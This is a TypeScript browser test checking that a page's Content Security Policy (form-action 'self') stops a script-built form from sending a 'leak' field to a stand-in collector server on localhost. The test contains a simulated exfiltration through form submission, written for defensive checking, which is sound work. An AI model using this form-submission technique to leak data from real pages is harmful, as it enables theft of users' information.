// The page against hostile content, in a real browser: what its policy stops,
// what its links may open, and what a drawn path may show.
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, test } from 'node:test';
import { browserSkipReason, closeBrowser, openPage } from '../support/browser.js';

// Browser globals inside page callbacks; the backend build carries no DOM types.
declare const document: any;

after(closeBrowser);
const skip = browserSkipReason();
if (skip) console.log(`# ${skip}`);

test('a form in the page cannot send anything to another server, not even one on this machine', { skip }, async (t) => {
  const hits: string[] = [];
  const outside = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.end('got it');
  });
  await new Promise<void>((resolve) => outside.listen(0, '127.0.0.1', resolve));
  t.after(() => outside.close());
  const target = `http://127.0.0.1:${(outside.address() as AddressInfo).port}/collect`;
  const ui = await openPage(t, { allowConsole: [`violates the following Content Security Policy directive: "form-action 'self'"`] });
  await ui.page.evaluate((action: string) => {
    const form = document.createElement('form');
    form.method = 'GET';
    form.action = action;
    const field = document.createElement('input');
    field.name = 'leak';
    field.value = 'page-data';
    form.append(field);
    document.body.append(form);
    form.submit();
  }, target);
  await new Promise((r) => setTimeout(r, 800));
  assert.deepEqual(hits, []);
  const violations: string[] = await ui.page.evaluate(() => {
    const w = globalThis as unknown as { __csp: string[] };
    return w.__csp.splice(0);
  });
  assert.ok(violations.some((v) => v.startsWith('form-action')), violations.join('\n'));
  assert.equal(ui.page.url().startsWith(ui.backend.origin), true, 'the page stayed where it was');
});
